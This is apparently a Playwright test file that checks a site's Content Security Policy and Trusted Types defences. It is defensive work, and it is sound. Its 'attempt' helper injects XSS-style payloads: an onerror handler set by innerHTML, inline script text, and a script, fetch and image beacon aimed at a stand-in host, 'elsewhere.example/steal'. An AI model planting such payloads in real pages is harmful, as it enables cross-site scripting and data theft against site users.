import {
  expect,
  test,
  type Page,
  type PolicyViolation,
  type PolicyViolations,
} from './support/test';

/**
 * Each name selects a branch in attempt. The picture is its final else, so a name added here
 * without a branch of its own would silently run that one.
 */
type Attempt =
  | 'innerHTML'
  | 'insertAdjacentHTML'
  | 'script text'
  | 'handler attribute'
  | 'script source'
  | 'own policy'
  | 'request'
  | 'picture';

interface Outcome {
  ran: boolean;
  error: string | null;
  markup: string;
}

/**
 * Does in the page what code that bypasses the sanitise pipe could do, each payload
 * setting window.quireloHit, and tells what came of it once its pictures have failed.
 */
function attempt(page: Page, name: Attempt): Promise<Outcome> {
  return page.evaluate(async (name) => {
    const payload = 'window.quireloHit = 1';
    const markup = `<p>ok</p><img src="x" onerror="${payload}">`;
    const host = document.createElement('div');
    document.body.append(host);
    let error: string | null = null;
    try {
      if (name === 'innerHTML') host.innerHTML = markup;
      else if (name === 'insertAdjacentHTML') host.insertAdjacentHTML('beforeend', markup);
      else if (name === 'script text') {
        const script = document.createElement('script');
        script.textContent = payload;
        host.append(script);
      } else if (name === 'handler attribute') {
        const img = document.createElement('img');
        img.setAttribute('onerror', payload);
        img.src = 'x';
        host.append(img);
      } else if (name === 'script source') {
        const script = document.createElement('script');
        script.src = 'https://elsewhere.example/steal.js';
        host.append(script);
      } else if (name === 'own policy') {
        const factory = (window as unknown as { trustedTypes: TrustedTypes }).trustedTypes;
        factory.createPolicy('open', { createHTML: (html: string) => html });
      } else if (name === 'request') await fetch('http://elsewhere.example/steal');
      else new Image().src = 'http://elsewhere.example/steal.png';
    } catch (e) {
      error = e instanceof Error ? e.name : String(e);
    }
    await Promise.all([...host.querySelectorAll('img')].map((img) => img.decode().catch(() => {})));
    await new Promise((resolve) => setTimeout(resolve, 50));
    const written = host.innerHTML;
    host.remove();
    return { ran: 'quireloHit' in window, error, markup: written };
  }, name);
}

interface TrustedTypes {
  createPolicy(name: string, rules: { createHTML(html: string): string }): unknown;
}

/** Every violation reported so far, for polling until an expected one has come. */
function reported(violations: PolicyViolations): () => PolicyViolation[] {
  // Kept outside the returned function, so violations gathered in one poll are still in the list
  // on the next.
  const seen: PolicyViolation[] = [];
  return () => {
    seen.push(...violations.take());
    return seen;
  };
}

test.describe('the page under its security policy', () => {
  test.beforeEach(async ({ page }) => {
    await page.goto('/');
    await expect(page.getByRole('link', { name: 'Santo Rosario' })).toBeVisible();
  });

  test('the icons, which write their SVG as HTML, still draw it', async ({ page }) => {
    const icons = page.locator('ion-icon:visible');
    await expect(icons.first()).toBeVisible();
    const drawn = await icons.evaluateAll((all) =>
      all.map((icon) => !!icon.shadowRoot?.querySelector('svg path')),
    );
    expect(drawn.length).toBeGreaterThan(0);
    expect(drawn).not.toContain(false);
  });

  for (const sink of ['innerHTML', 'insertAdjacentHTML'] as const)
    test(`HTML written with ${sink} keeps its markup and loses its handler`, async ({
      page,
      policyViolations,
    }) => {
      expect(await attempt(page, sink)).toEqual({
        ran: false,
        error: null,
        markup: '<p>ok</p><img src="x">',
      });
      expect(policyViolations.take()).toEqual([]);
    });

  const refused: [Attempt, string, Partial<PolicyViolation>][] = [
    ['script text', 'a script element with text', { directive: 'require-trusted-types-for' }],
    [
      'handler attribute',
      'a handler set as an attribute',
      { directive: 'require-trusted-types-for' },
    ],
    ['script source', 'a script from another origin', { directive: 'require-trusted-types-for' }],
    ['own policy', 'a Trusted Types policy of its own', { directive: 'trusted-types' }],
    [
      'request',
      'a plain http: request to another host',
      { directive: 'connect-src', blocked: 'http://elsewhere.example/steal' },
    ],
    [
      'picture',
      'a plain http: picture from another host',
      { directive: 'img-src', blocked: 'http://elsewhere.example/steal.png' },
    ],
  ];
  for (const [name, what, violation] of refused)
    test(`${what} is refused and reported`, async ({ page, policyViolations }) => {
      expect((await attempt(page, name)).ran).toBe(false);
      await expect
        .poll(reported(policyViolations))
        .toContainEqual(expect.objectContaining(violation));
    });
});
